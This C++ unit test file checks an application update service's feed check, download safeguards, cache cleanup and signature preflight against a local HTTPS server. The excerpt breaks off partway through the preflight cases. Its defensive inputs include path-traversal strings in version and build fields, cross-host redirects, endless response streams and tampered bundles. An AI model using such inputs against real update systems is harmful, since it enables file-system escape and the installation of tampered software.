// The update service against a loopback HTTPS server with a test CA: the feed check, the
// download with its checks, the image preflight, the schedule with its plan, the installer
// start and the status file.

#include "UpdateFixtures.hpp"

#include "bundle/InstallLeftovers.hpp"
#include "services/update/ApplicationBundle.hpp"
#include "services/update/CodeSignature.hpp"
#include "services/update/NativeUpdateError.hpp"
#include "services/update/UpdateService.hpp"
#include "testing/RunTask.hpp"
#include "testing/WaitUntil.hpp"

#include <QCoreApplication>
#include <QCryptographicHash>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QStandardPaths>
#include <QTemporaryDir>

#include <httplib.h>
#include <nlohmann/json.hpp>

#include <gtest/gtest.h>

#include <sys/stat.h>
#include <sys/wait.h>

#include <atomic>
#include <chrono>
#include <functional>
#include <map>
#include <mutex>
#include <thread>

using namespace orvalis;
using namespace orvalis::test;

namespace {

// The service refuses a download from another host than the feed's, so both paths are served by
// the same server. The image path stays the same whatever version a test publishes under it.
constexpr const char *feedPath = "/updates/Orvalis/appcast.json";
constexpr const char *imagePath = "/updates/Orvalis/Orvalis-1.1.tar.xz";

using namespace std::chrono_literals;

// A body sent piece by piece without a length; "endless" ones stop at limit, so that a client
// that reads on ends too (with the wrong result) instead of hanging.
struct Stream {
    // A body is sent in pieces of chunk bytes with a pause after each. The default limit is 64 *
    // 1,048,576 = 67,108,864 bytes, far above the sizes at which the tests expect the client to
    // stop.
    size_t chunk = 64 * 1024;
    std::chrono::milliseconds pause{0};
    int64_t limit = int64_t(64) << 20;
};

// The constructors are implicit on purpose: a test can write {404, "missing"} or pass a Stream
// where a route is expected.
struct Route {
    Route(int status = 200, QByteArray body = {}, std::string contentType = "application/octet-stream",
          std::string location = {})
        : status(status),
          body(std::move(body)),
          contentType(std::move(contentType)),
          location(std::move(location))
    {
    }
    Route(Stream stream) : status(200), contentType("application/octet-stream"), stream(stream) {}
    int status;
    QByteArray body;
    std::string contentType;
    std::string location;
    // When set, it takes precedence over body and location; only the status is still used.
    std::optional<Stream> stream;
};

// Each test starts with a signed bundle of version 1.0 (100) as the running application, a server
// that answers from routes_, and version 1.1 (110) published on it. The server's threads read
// routes_ and count requests_ under mutex_. The stream counters are atomics instead, because a
// streamed body is sent after its handler has returned and released the lock.
class UpdateServiceTest : public ::testing::Test {
protected:
    // Certificates do not change between tests, so one set serves the whole suite. The temporary
    // folder has to live as long, because every new server loads the PEM files from it again.
    static void SetUpTestSuite()
    {
        certificatesDir_ = new QTemporaryDir;
        certificates_ = new TestCertificates(makeTestCertificates(certificatesDir_->path()));
    }
    static void TearDownTestSuite()
    {
        delete certificates_;
        delete certificatesDir_;
    }

    void SetUp() override
    {
        ASSERT_TRUE(dir_.isValid());
        // This folder is deleted before each test, and one test deletes its parent as well. Run
        // the suite with a cache location of its own, not the one of a real account.
        cacheRoot_ = QStandardPaths::writableLocation(QStandardPaths::GenericCacheLocation) + "/com.dorvek.Orvalis";
        QDir(cacheRoot_).removeRecursively();
        key_ = generateSigningKey();
        BundleContents running;
        // The stub installer writes its arguments, one per line, to a file named after itself with
        // ".args" added. The launch test reads them there, beside the copy of the helper that was
        // started.
        running.helperScript = QByteArray("#!/bin/sh\nprintf '%s\\n' \"$@\" > \"$0.args\"\n");
        installed_ = makeBundle(dir_.path() + "/install", running);
        // The same key signs the update published below, which gives both bundles the team
        // identifier that the preflight compares.
        signBundle(installed_, "com.dorvek.Orvalis", key_);
        // This override and the one for the system version are process-wide, so TearDown has to
        // take both back.
        ApplicationBundle::setMainBundlePathForTesting(installed_);

        server_ = std::make_unique<LoopbackHttpsServer>(*certificates_);
        // One catch-all handler serves every path, so tests can change routes while the server
        // runs. A path without a route is counted too and answers 404.
        server_->get(".*", [this](const httplib::Request &request, httplib::Response &response) {
            std::lock_guard lock(mutex_);
            ++requests_;
            const auto found = routes_.find(request.path);
            if (found == routes_.end()) {
                response.status = 404;
                return;
            }
            response.status = found->second.status;
            // The stream's settings are copied into the provider, so it does not matter that the
            // route may be replaced while the body is still being sent.
            if (found->second.stream) {
                streamBody(response, *found->second.stream);
                return;
            }
            if (!found->second.location.empty())
                response.set_header("Location", found->second.location);
            response.set_content(found->second.body.toStdString(), found->second.contentType.c_str());
        });
        server_->start();
        // The test authority is trusted by this service object only; another UpdateService refuses
        // the same server.
        service_.setCaCertificatesForTesting(certificates_->caCertificates());
        // The server must be running by now, since its port is part of the address.
        service_.setFeedURLString(server_->url(feedPath));
        // Stands for the C library's version, so that a feed asking for 2.37 is refused on
        // whatever system runs the tests.
        UpdateService::setOperatingSystemVersionForTesting("2.36");
        publish(BundleContents{"com.dorvek.Orvalis", "1.1", "110", QByteArray("#!/bin/sh\n")}, key_);
    }

    void TearDown() override
    {
        // Set before the server goes: a body still being streamed checks this flag, and without it
        // the shutdown would wait until the stream reaches its limit.
        stopping_ = true;
        // The handlers use mutex_, routes_ and the stream counters. These are declared after
        // server_ and so destroyed before it, which is why the server is ended here and not left
        // to the destructor.
        server_.reset();
        ApplicationBundle::setMainBundlePathForTesting(std::nullopt);
        UpdateService::setOperatingSystemVersionForTesting(std::nullopt);
        // Reap the stub installers.
        while (::waitpid(-1, nullptr, WNOHANG) > 0) {
        }
    }

    void route(const std::string &path, Route value)
    {
        std::lock_guard lock(mutex_);
        routes_[path] = std::move(value);
    }
    // Counts every GET so far, the feed's included. Tests compare two readings to show that a
    // refusal came before any transfer.
    int requests()
    {
        std::lock_guard lock(mutex_);
        return requests_;
    }

    // Builds, optionally signs and archives a new bundle, serves it and a feed entry for it.
    QByteArray publish(const BundleContents &contents, const std::optional<QByteArray> &key,
                       const std::function<void(const QString &)> &afterSigning = {},
                       const QString &name = "Orvalis AI.app")
    {
        // Each call gets a folder of its own (new0, new1 and so on), so nothing of an earlier
        // bundle gets into the next archive.
        const QString folder = dir_.path() + "/new" + QString::number(published_++);
        const QString bundle = makeBundle(folder, contents, name);
        signBundle(bundle, contents.identifier, key);
        // Changes made here are not covered by the signature, which is how a test gets a tampered
        // bundle that arrives intact.
        if (afterSigning)
            afterSigning(bundle);
        archiveFolder(bundle, folder + "/image.tar.xz");
        image_ = readAll(folder + "/image.tar.xz");
        route(imagePath, {200, image_});
        // The feed entry says 1.1 (110) whatever the contents say. A test that publishes build 111
        // thereby gets a bundle that contradicts its feed.
        info_ = UpdateInfo{};
        info_.version = "1.1";
        info_.build = "110";
        info_.downloadURL = QUrl(server_->url(imagePath));
        info_.releaseNotes = "Neu in 1.1";
        info_.size = image_.size();
        // Size and digest are taken from the finished archive, so the download checks pass and a
        // fault in the bundle is left for the preflight to find.
        info_.sha256 = QString::fromLatin1(QCryptographicHash::hash(image_, QCryptographicHash::Sha256).toHex());
        serveFeed(info_);
        return image_;
    }
    void serveFeed(const UpdateInfo &info) { route(feedPath, {200, encodeUpdateInfo(info), "application/json"}); }

    // Spaces, a chunk at a time, until the limit or until the client goes away.
    void streamBody(httplib::Response &response, const Stream &stream)
    {
        // The provider runs after the handler has returned, so it captures the settings by value.
        // It gets no total length, so a client cannot tell in advance how much will come.
        response.set_chunked_content_provider("application/octet-stream",
                                              [this, stream](size_t, httplib::DataSink &sink) {
                                                  const std::string piece(stream.chunk, ' ');
                                                  for (int64_t sent = 0; sent < stream.limit && !stopping_;) {
                                                      if (!sink.write(piece.data(), piece.size())) {
                                                          // streamCut_ is set before streamEnded_, because
                                                          // expectStreamCut waits for the second flag and then
                                                          // reads the first.
                                                          streamCut_ = true;
                                                          streamEnded_ = true;
                                                          return false;
                                                      }
                                                      sent += int64_t(piece.size());
                                                      // Counts what the connection accepted, which can be
                                                      // more than the client read, as sockets buffer data.
                                                      streamed_ += int64_t(piece.size());
                                                      std::this_thread::sleep_for(stream.pause);
                                                  }
                                                  sink.done();
                                                  streamEnded_ = true;
                                                  return true;
                                              });
    }
    // The last streamed body ended because the client dropped it, well before its limit.
    void expectStreamCut(int64_t limit)
    {
        // The server notices a dropped connection only at a later write, so the end has to be
        // waited for.
        EXPECT_TRUE(waitUntil([&] { return streamEnded_.load(); }));
        EXPECT_TRUE(streamCut_);
        // How much was sent before the cut depends on buffers and timing, so only the limit serves
        // as a bound.
        EXPECT_LT(streamed_, limit);
        // Resets the counters so that a test can stream and check again. No other stream may be
        // running at this point.
        streamEnded_ = streamCut_ = false;
        streamed_ = 0;
    }

    // The error text of a failing preparation, or "prepared".
    QString prepareError(const UpdateInfo &info)
    {
        try {
            runTask(service_.prepareForInstallation(info));
            return "prepared";
        } catch (const std::exception &error) {
            return updateErrorDescription(error);
        }
    }

    // The folder is named "<version>-<build>", here for the update that publish announces.
    QString versionFolder() const { return cacheRoot_ + "/Updates/1.1-110"; }
    // Lists one level, hidden names included, so temporary files and mount folders show up as
    // well. A folder that does not exist gives an empty list.
    QStringList cacheEntries() const
    {
        QStringList names;
        QDirIterator it(versionFolder(), QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot);
        while (it.hasNext())
            names << QFileInfo(it.next()).fileName();
        names.sort();
        return names;
    }

    static QTemporaryDir *certificatesDir_;
    static TestCertificates *certificates_;
    QTemporaryDir dir_;
    QString cacheRoot_;
    QByteArray key_;
    QString installed_;
    std::unique_ptr<LoopbackHttpsServer> server_;
    UpdateService service_;
    std::mutex mutex_;
    std::map<std::string, Route> routes_;
    int requests_ = 0;
    int published_ = 0;
    std::atomic<bool> stopping_{false};
    std::atomic<bool> streamEnded_{false};
    std::atomic<bool> streamCut_{false};
    std::atomic<int64_t> streamed_{0};
    QByteArray image_;
    UpdateInfo info_;
};

QTemporaryDir *UpdateServiceTest::certificatesDir_ = nullptr;
TestCertificates *UpdateServiceTest::certificates_ = nullptr;

using Kind = UpdateService::UpdateCheckResult::Kind;

TEST_F(UpdateServiceTest, CheckComparesTheFeedWithTheRunningBundle)
{
    EXPECT_EQ(service_.currentVersion(), "1.0");
    EXPECT_EQ(service_.currentBuild(), "100");
    struct Case {
        QByteArray feed;
        int status;
        UpdateService::UpdateCheckResult expected;
    };
    const QString url = server_->url(imagePath);
    // Adds the fields to an object that already has the download address; "version":"1.3" gives
    // {"download_url":"…","version":"1.3"}.
    auto feed = [&](const char *fields) {
        return QByteArray("{\"download_url\":\"") + url.toUtf8() + "\"," + fields + "}";
    };
    // The build 120 without quotes is refused as a format error and not converted. The 304 case
    // has a body announcing a newer version, which shows that the status is judged before the
    // content.
    const Case cases[] = {
        {feed(R"("version":"1.3","build":"1")"), 200, UpdateService::UpdateCheckResult::updateAvailable({})},
        {feed(R"("version":"1.0","build":"101")"), 200, UpdateService::UpdateCheckResult::updateAvailable({})},
        {feed(R"("version":"1.0","build":"100")"), 200, UpdateService::UpdateCheckResult::upToDate("1.0")},
        {feed(R"("version":"1.0")"), 200, UpdateService::UpdateCheckResult::upToDate("1.0")},
        {feed(R"("version":"0.9","build":"999")"), 200, UpdateService::UpdateCheckResult::upToDate("1.0")},
        {feed(R"("version":"1.0","build":120)"), 200,
         UpdateService::UpdateCheckResult::failed(
             "Update feed has an unexpected format: The value for key \"build\" is not a string.")},
        {"<html>Wartung</html>", 200,
         UpdateService::UpdateCheckResult::failed("Update feed has an unexpected format: The data is not valid JSON.")},
        {feed(R"("version":"1.3")"), 304,
         UpdateService::UpdateCheckResult::failed("Update feed responded with status 304.")},
        {"", 500, UpdateService::UpdateCheckResult::failed("Update feed responded with status 500.")},
    };
    for (const Case &c : cases) {
        route(feedPath, {c.status, c.feed, "application/json"});
        const auto result = runTask(service_.check());
        EXPECT_EQ(result.kind, c.expected.kind) << c.feed.toStdString();
        // The expected value carries an empty UpdateInfo in this case, so only its kind is
        // compared and the info is checked against the decoded feed.
        if (c.expected.kind == Kind::updateAvailable)
            EXPECT_EQ(result.info, decodeUpdateInfo(c.feed));
        else
            EXPECT_EQ(result, c.expected) << c.feed.toStdString() << " → " << result.message.toStdString();
    }
}

TEST_F(UpdateServiceTest, CheckFailuresCarryTheirTexts)
{
    // Plain http is refused as an invalid address, with the address in the text. The empty one
    // leaves nothing after the colon.
    service_.setFeedURLString("http://127.0.0.1/appcast.json");
    EXPECT_EQ(runTask(service_.check()),
              UpdateService::UpdateCheckResult::failed("Invalid update URL: http://127.0.0.1/appcast.json"));
    service_.setFeedURLString("");
    EXPECT_EQ(runTask(service_.check()).message, "Invalid update URL: ");

    // A server whose certificate the system does not trust.
    UpdateService untrusting;
    // This object was not given the test authority. Only the kind and a non-empty text are
    // checked, since the wording comes from the TLS side.
    untrusting.setFeedURLString(server_->url(feedPath));
    const auto tls = runTask(untrusting.check());
    EXPECT_EQ(tls.kind, Kind::failed);
    EXPECT_FALSE(tls.message.isEmpty());

    // Nothing is expected to listen on port 1, so the connection is refused rather than timing
    // out.
    service_.setFeedURLString("https://127.0.0.1:1/appcast.json");
    const auto refused = runTask(service_.check());
    EXPECT_EQ(refused.kind, Kind::failed);
    EXPECT_FALSE(refused.message.contains("Local Network"));
}

TEST_F(UpdateServiceTest, FeedIsReadUpToItsCapAndItsTimeLimit)
{
    // A feed padded with white space to the cap decodes; one byte more is refused.
    const QByteArray feed = encodeUpdateInfo(info_);
    // White space after a JSON value is allowed, so the padding changes the size but not the
    // meaning. A feed of 300 bytes gets the cap minus 300 spaces and lands exactly on the cap,
    // which is still accepted.
    route(feedPath, {200, feed + QByteArray(UpdateService::maximumFeedBytes - feed.size(), ' '), "application/json"});
    EXPECT_EQ(runTask(service_.check()).kind, Kind::updateAvailable);
    const QString tooLarge = "Update feed is larger than 1 MiB.";
    route(feedPath,
          {200, feed + QByteArray(UpdateService::maximumFeedBytes - feed.size() + 1, ' '), "application/json"});
    EXPECT_EQ(runTask(service_.check()).message, tooLarge);

    // An endless body is dropped at the cap, not read on.
    const Stream endless;
    route(feedPath, endless);
    EXPECT_EQ(runTask(service_.check()).message, tooLarge);
    expectStreamCut(endless.limit);

    // Bytes that keep coming, too slowly to finish, end at the total limit.
    service_.setTransferTimesForTesting({.feedTotal = 500ms});
    // 400 single bytes with 20 ms between them take at least 8 seconds, well past the 0.5 seconds
    // allowed. Data never pauses for long, so only a limit on the whole transfer can end it.
    const Stream drip{.chunk = 1, .pause = 20ms, .limit = 400};
    route(feedPath, drip);
    EXPECT_EQ(runTask(service_.check()).message, "Update feed did not load within 0.5 seconds.");
    expectStreamCut(drip.limit);
}

TEST_F(UpdateServiceTest, DownloadsVerifiesSchedulesAndLaunchesTheInstaller)
{
    const auto checked = runTask(service_.check());
    ASSERT_EQ(checked.kind, Kind::updateAvailable) << checked.message.toStdString();
    const PreparedUpdate prepared = runTask(service_.prepareForInstallation(checked.info));
    // The cached file is named .dmg whatever it holds; here it is the tar archive, byte for byte
    // as served.
    EXPECT_EQ(prepared.dmgPath, versionFolder() + "/Orvalis-1.1-110.dmg");
    EXPECT_EQ(readAll(prepared.dmgPath), image_);
    // The image alone remains: the temporary download and whatever the preflight unpacked must be
    // gone.
    EXPECT_EQ(cacheEntries(), QStringList{"Orvalis-1.1-110.dmg"});

    service_.scheduleInstallation(prepared);
    EXPECT_TRUE(service_.hasScheduledInstallationForTesting());
    // Scheduling adds a copy of the running bundle's helper and the plan for it. The installer
    // therefore does not run from the bundle it is to replace.
    EXPECT_EQ(cacheEntries(), (QStringList{"Orvalis-1.1-110.dmg", "OrvalisUpdater", "install-plan.json"}));
    const QString helper = versionFolder() + "/OrvalisUpdater";
    // Qt keeps permissions as four hexadecimal digits for owner, user, group and others. 0x7755 is
    // read, write and execute for the first two and read and execute for the others, which is 0755
    // on disk.
    EXPECT_EQ(QFileInfo(helper).permissions() & 0x7777, QFile::Permissions(0x7755));
    const QByteArray plan = readAll(versionFolder() + "/install-plan.json");
    // Pins the exact form of the file: dmgPath first, slashes written as "\/", and all on one
    // line. Parsing it turns "\/" back into "/".
    EXPECT_TRUE(plan.startsWith("{\"dmgPath\":\"\\/")) << plan.toStdString();
    EXPECT_FALSE(plan.contains('\n'));
    const auto json = nlohmann::json::parse(plan.toStdString());
    // All eight keys are checked below, so a key added to the plan fails here until the test
    // covers it.
    EXPECT_EQ(json.size(), 8u);
    EXPECT_EQ(json["dmgPath"], prepared.dmgPath.toStdString());
    EXPECT_EQ(json["targetAppPath"], QFileInfo(installed_).canonicalFilePath().toStdString());
    EXPECT_EQ(json["expectedBundleIdentifier"], "com.dorvek.Orvalis");
    // The expected team comes from the key that signed the running bundle, not from the downloaded
    // one.
    EXPECT_EQ(json["expectedTeamIdentifier"], teamIdentifierForKey(key_).toStdString());
    EXPECT_EQ(json["expectedVersion"], "1.1");
    EXPECT_EQ(json["expectedBuild"], "110");
    EXPECT_EQ(json["expectedSHA256"], info_.sha256->toStdString());
    EXPECT_EQ(json["statusPath"], UpdateService::installStatusPath().toStdString());

    // The number is only handed on as --parent-pid; the stub does not look for such a process.
    service_.launchScheduledInstaller(4242);
    EXPECT_FALSE(service_.hasScheduledInstallationForTesting());
    // The stub runs on its own, and its shell creates the file before filling it. The test
    // therefore waits first for some content and then for all four lines.
    ASSERT_TRUE(waitUntil([&] { return QFileInfo(helper + ".args").size() > 0; }));
    ASSERT_TRUE(waitUntil([&] { return readAll(helper + ".args").count('\n') == 4; }));
    EXPECT_EQ(readAll(helper + ".args"),
              "--plan\n" + (versionFolder() + "/install-plan.json").toUtf8() + "\n--parent-pid\n4242\n");
    // Launching used up the schedule, so a second call must start nothing and leave the last
    // process id as it was.
    const pid_t first = service_.lastLaunchedPidForTesting();
    service_.launchScheduledInstaller(4242);
    EXPECT_EQ(service_.lastLaunchedPidForTesting(), first);
}

TEST_F(UpdateServiceTest, ScheduleTwiceStartsOnlyTheSecondAndCancelForgets)
{
    const PreparedUpdate prepared = runTask(service_.prepareForInstallation(info_));
    service_.scheduleInstallation(prepared);
    service_.cancelScheduledInstallation();
    service_.launchScheduledInstaller(4242);
    // A process id of 0 means that this service has started no installer. Cancelling drops the
    // schedule but keeps the image, so it can be scheduled again without a download.
    EXPECT_EQ(service_.lastLaunchedPidForTesting(), 0);
    EXPECT_TRUE(QFile::exists(prepared.dmgPath));

    // The second call finds the helper and the plan of the first in the folder and has to replace
    // them without an error.
    service_.scheduleInstallation(prepared);
    service_.scheduleInstallation(prepared);
    service_.launchScheduledInstaller(77);
    EXPECT_GT(service_.lastLaunchedPidForTesting(), 0);
    EXPECT_FALSE(service_.hasScheduledInstallationForTesting());
}

// Threads of this process whose name starts with the text (Linux cuts names to 15 bytes).
int threadsNamed(const QByteArray &name)
{
    int count = 0;
    // Linux lists each thread of the process as a folder here, with its name in the file comm.
    for (const QString &task : QDir(QStringLiteral("/proc/self/task")).entryList(QDir::Dirs | QDir::NoDotAndDotDot))
        if (readAll(QStringLiteral("/proc/self/task/%1/comm").arg(task)).startsWith(name))
            ++count;
    return count;
}

TEST_F(UpdateServiceTest, ClosedNetworkEndsItsThreadAndLaterTransfersFailAsCancelled)
{
    serveFeed(info_);
    // A transfer has to run first, so that the service's network thread exists and is counted.
    EXPECT_EQ(runTask(service_.check()).kind, Kind::updateAvailable);
    const int running = threadsNamed("QNetworkAccessM");
    ASSERT_GE(running, 1);

    service_.closeNetwork();
    // Compared with the earlier count and not with zero, since other network managers in the
    // process may keep threads of their own. The thread ends some time after the call, hence the
    // wait.
    EXPECT_TRUE(waitUntil([&] { return threadsNamed("QNetworkAccessM") == running - 1; }));
    EXPECT_EQ(runTask(service_.check()), UpdateService::UpdateCheckResult::failed("The update check was cancelled."));
    EXPECT_EQ(prepareError(info_), "The update download was cancelled.");
}

TEST_F(UpdateServiceTest, RefusesUpdatesBeforeDownloading)
{
    struct Case {
        const char *name;
        std::function<void(UpdateInfo &)> change;
        QString error;
    };
    // The same server under its other name. The certificate covers localhost as well, so the
    // refusal must come from comparing hosts and not from TLS.
    const QString other = QString(server_->url(imagePath)).replace("127.0.0.1", "localhost");
    // The digest cut to 63 characters is one short of a SHA-256 in hexadecimal. The last size is 2
    // to the power of 62: four times that, as the free space estimate takes it, does not fit into
    // 64 bits, so the size must be refused before any arithmetic.
    const Case cases[] = {
        {"size 0", [](UpdateInfo &i) { i.size = 0; },
         NativeUpdateError::missingVerificationMetadata().errorDescription()},
        {"short digest", [](UpdateInfo &i) { i.sha256 = i.sha256->left(63); },
         NativeUpdateError::missingVerificationMetadata().errorDescription()},
        {"no build", [](UpdateInfo &i) { i.build.reset(); },
         NativeUpdateError::missingVerificationMetadata().errorDescription()},
        {"http", [](UpdateInfo &i) { i.downloadURL.setScheme("http"); },
         NativeUpdateError::invalidDownloadURL().errorDescription()},
        {"foreign host", [&](UpdateInfo &i) { i.downloadURL = QUrl(other); },
         NativeUpdateError::invalidDownloadURL().errorDescription()},
        {"newer C library", [](UpdateInfo &i) { i.minimumMacOS = "2.37"; },
         "This update requires GNU C Library 2.37 or later."},
        {"folder name", [](UpdateInfo &i) { i.version = ".."; },
         "The update's version or build cannot name a folder: .."},
        {"folder name in build", [](UpdateInfo &i) { i.build = "../../x"; },
         "The update's version or build cannot name a folder: ../../x"},
        {"size above any bundle", [](UpdateInfo &i) { i.size = UpdateService::maximumImageBytes + 1; },
         NativeUpdateError::missingVerificationMetadata().errorDescription()},
        {"size near the 64-bit end", [](UpdateInfo &i) { i.size = int64_t(4611686018427387904); },
         NativeUpdateError::missingVerificationMetadata().errorDescription()},
    };
    const int before = requests();
    for (const Case &c : cases) {
        // Every case changes a fresh copy of the valid entry, so the one change is the only reason
        // for its refusal.
        UpdateInfo info = info_;
        c.change(info);
        EXPECT_EQ(prepareError(info), c.error) << c.name;
    }
    // Together these show that the refusals came early: no request reached the server and no
    // folder was made.
    EXPECT_EQ(requests(), before);
    EXPECT_FALSE(QFileInfo::exists(cacheRoot_ + "/x"));
    EXPECT_FALSE(QFileInfo::exists(versionFolder()));

    // With an empty bundle path there is no signature whose team an update could be compared with.
    // It comes last because it changes the running bundle for the rest of the test.
    ApplicationBundle::setMainBundlePathForTesting(QString());
    EXPECT_EQ(prepareError(info_), NativeUpdateError::missingDeveloperSignature().errorDescription());
}

TEST_F(UpdateServiceTest, RefusesWrongDownloads)
{
    const QString url = server_->url(imagePath);
    struct Case {
        const char *name;
        Route route;
        std::function<void(UpdateInfo &)> change;
        QString error;
    };
    const QByteArray page(2048, 'h');
    // In the digest case only the first byte is replaced, so the length still matches and the
    // digest alone decides. For the body of 90,000 bytes no full text is given, because the count
    // received before the stop can vary; the loop then checks just the start of the message.
    const Case cases[] = {
        {"error page",
         {200, page, "text/html"},
         {},
         QString("The download is not a disk image: the server returned 2048 bytes instead of %1 (%2). Check that "
                 "the DMG really lies next to appcast.json.")
             .arg(info_.size.value())
             .arg(url)},
        {"wrong size",
         {200, QByteArray(70000, 'x')},
         [](UpdateInfo &i) { i.size = 80000; },
         QString("The downloaded update has the wrong size (expected 80000, received 70000 bytes) (%1).").arg(url)},
        {"longer than announced", {200, QByteArray(90000, 'x')}, [](UpdateInfo &i) { i.size = 80000; }, {}},
        {"digest",
         {200, QByteArray(image_).replace(0, 1, "Y")},
         {},
         NativeUpdateError::checksumMismatch().errorDescription()},
        {"not found", {404, "missing"}, {}, NativeUpdateError::unexpectedResponse().errorDescription()},
        {"redirect to another host",
         {302, "", "text/plain", QString(url).replace("127.0.0.1", "localhost").toStdString()},
         {},
         NativeUpdateError::unexpectedResponse().errorDescription()},
    };
    for (const Case &c : cases) {
        route(imagePath, c.route);
        UpdateInfo info = info_;
        if (c.change)
            c.change(info);
        const QString error = prepareError(info);
        if (c.error.isEmpty())
            EXPECT_TRUE(error.startsWith("The downloaded update has the wrong size (expected 80000, received "))
                << error.toStdString();
        else
            EXPECT_EQ(error, c.error) << c.name;
        // Not only the file but every folder made for the download must be gone, up to the
        // program's cache folder.
        EXPECT_FALSE(QFileInfo::exists(cacheRoot_)) << c.name << ": " << cacheEntries().join(",").toStdString();
    }
    // A redirect on the feed's host is followed; an upper-case digest matches.
    route("/moved", {301, "", "text/plain", url.toStdString()});
    route(imagePath, {200, image_});
    UpdateInfo moved = info_;
    // The address in the entry is now the redirecting one. Its target is on the same host, unlike
    // the redirect in the table above.
    moved.downloadURL = QUrl(server_->url("/moved"));
    moved.sha256 = moved.sha256->toUpper();
    EXPECT_EQ(prepareError(moved), "prepared");
}

TEST_F(UpdateServiceTest, DownloadStopsAtItsLimitsAndLeavesNothing)
{
    const QString url = server_->url(imagePath);
    // An endless body against an announced size: cut off just past it.
    const Stream endless;
    route(imagePath, endless);
    UpdateInfo announced = info_;
    announced.size = 80000;
    const QString tooLong = prepareError(announced);
    // The number of bytes received depends on how the data arrived, so the text is checked on both
    // sides of it.
    EXPECT_TRUE(tooLong.startsWith("The downloaded update has the wrong size (expected 80000, received "))
        << tooLong.toStdString();
    EXPECT_TRUE(tooLong.endsWith(" bytes) (" + url + ").")) << tooLong.toStdString();
    expectStreamCut(endless.limit);
    EXPECT_FALSE(QFileInfo::exists(cacheRoot_)) << cacheEntries().join(",").toStdString();

    // A download that keeps trickling ends at the total limit.
    service_.setTransferTimesForTesting({.downloadTotal = 500ms});
    // 400 pieces of 1,024 bytes, 20 ms apart, take at least 8 seconds against a limit of 0.5.
    const Stream drip{.chunk = 1024, .pause = 20ms, .limit = 400 * 1024};
    route(imagePath, drip);
    // The announced size equals what the stream would deliver, so the size check has no reason to
    // refuse and only the time can.
    announced.size = drip.limit;
    EXPECT_EQ(prepareError(announced), "The update download did not finish within 0.5 seconds.");
    expectStreamCut(drip.limit);
    EXPECT_FALSE(QFileInfo::exists(cacheRoot_)) << cacheEntries().join(",").toStdString();
    // Puts the default times back, so that the later downloads in this test are not held to half a
    // second.
    service_.setTransferTimesForTesting({});

    // The cache's volume must hold the image, its extraction and the reserve.
    route(imagePath, {200, image_});
    // An image of 1,000,000 bytes needs 4,000,000 plus the reserve: the image itself and three
    // times its size for the extraction. At the largest image size the extraction counts as
    // DiskImageLimits::maximumBytes instead, as the third line below expects.
    const int64_t needed = UpdateService::requiredFreeSpace(*info_.size);
    EXPECT_EQ(needed, 4 * *info_.size + UpdateService::freeSpaceReserve);
    EXPECT_EQ(UpdateService::requiredFreeSpace(UpdateService::maximumImageBytes),
              UpdateService::maximumImageBytes + DiskImageLimits{}.maximumBytes + UpdateService::freeSpaceReserve);
    QString queried;
    std::optional<int64_t> available = needed - 1;
    // The query captures the local variables by reference, so each assignment to available changes
    // the next answer. An empty value means that the space could not be read.
    service_.setFreeSpaceQueryForTesting([&](const QString &folder) {
        queried = folder;
        return available;
    });
    const int before = requests();
    const QString full = prepareError(info_);
    EXPECT_TRUE(full.startsWith("There is not enough free space for the update in " + versionFolder() + " ("))
        << full.toStdString();
    EXPECT_EQ(queried, versionFolder());
    available.reset();
    EXPECT_EQ(prepareError(info_), "The free space in " + versionFolder() + " could not be read.");
    // Both refusals came from the space check alone, before anything was requested.
    EXPECT_EQ(requests(), before);
    EXPECT_FALSE(QFileInfo::exists(cacheRoot_));
    // Exactly the needed amount is enough; the first attempt was one byte short of it.
    available = needed;
    EXPECT_EQ(prepareError(info_), "prepared");
}

// A refused download takes away the folders it made and only those: a folder that was there
// before, or that holds anything else, stays.
TEST_F(UpdateServiceTest, ARefusedDownloadRemovesOnlyTheFoldersItMade)
{
    route(imagePath, {404, "missing"});
    const QString cacheHome = QFileInfo(cacheRoot_).path();
    const QString updates = cacheRoot_ + "/Updates";
    const QString otherVersion = updates + "/1.0-100";
    // foldersBefore and fileBefore set the scene; stay lists the folders that must survive, and
    // goes is the topmost thing the refused download made itself.
    struct Case {
        const char *name;
        QStringList foldersBefore;
        QString fileBefore;
        QStringList stay;
        QString goes;
    };
    // The rows move the existing part one level deeper at a time. With nothing there, even the
    // cache home is removed again; with the version folder already there, only the temporary file
    // in it goes. The last row has another version's image, which must not be touched.
    const Case cases[] = {
        {"no cache folder yet", {}, {}, {}, cacheHome},
        {"empty cache folder", {cacheHome}, {}, {cacheHome}, cacheRoot_},
        {"the program's cache folder with another file", {cacheRoot_}, cacheRoot_ + "/other", {cacheRoot_}, updates},
        {"empty updates folder", {updates}, {}, {updates}, versionFolder()},
        {"empty version folder", {versionFolder()}, {}, {versionFolder()}, versionFolder() + "/download.tmp"},
        {"another version's image",
         {otherVersion},
         otherVersion + "/Orvalis-1.0-100.dmg",
         {otherVersion},
         versionFolder()},
    };
    for (const Case &c : cases) {
        // Every case starts without the whole cache home, since what exists beforehand is the
        // point of the test.
        QDir(cacheHome).removeRecursively();
        for (const QString &folder : c.foldersBefore)
            ASSERT_TRUE(QDir().mkpath(folder)) << c.name;
        if (!c.fileBefore.isEmpty())
            writeAll(c.fileBefore, "kept");
        EXPECT_EQ(prepareError(info_), NativeUpdateError::unexpectedResponse().errorDescription()) << c.name;
        for (const QString &folder : c.stay)
            EXPECT_TRUE(QFileInfo(folder).isDir()) << c.name << ": " << folder.toStdString();
        if (!c.fileBefore.isEmpty()) {
            EXPECT_EQ(readAll(c.fileBefore), "kept") << c.name;
        }
        EXPECT_FALSE(QFileInfo::exists(c.goes)) << c.name << ": " << c.goes.toStdString();
    }
}

TEST_F(UpdateServiceTest, PreflightRefusesForeignTamperedAndMismatchedBundles)
{
    const QString mismatch = "The downloaded application is invalid: Developer ID identity does not match the "
                             "installed Orvalis AI application.";
    struct Case {
        const char *name;
        std::function<void()> publishIt;
        QString error;
    };
    // Wrong team, no team and wrong signed identifier all give the same identity error, while
    // broken, missing or contradicting contents have texts of their own. The last {} in each
    // bundle means that it has no helper.
    const Case cases[] = {
        {"other team",
         [&] {
             publish({"com.dorvek.Orvalis", "1.1", "110", {}}, generateSigningKey());
         },
         mismatch},
        {"ad hoc",
         [&] {
             publish({"com.dorvek.Orvalis", "1.1", "110", {}}, std::nullopt);
         },
         mismatch},
        {"tampered",
         [&] {
             publish({"com.dorvek.Orvalis", "1.1", "110", {}}, key_,
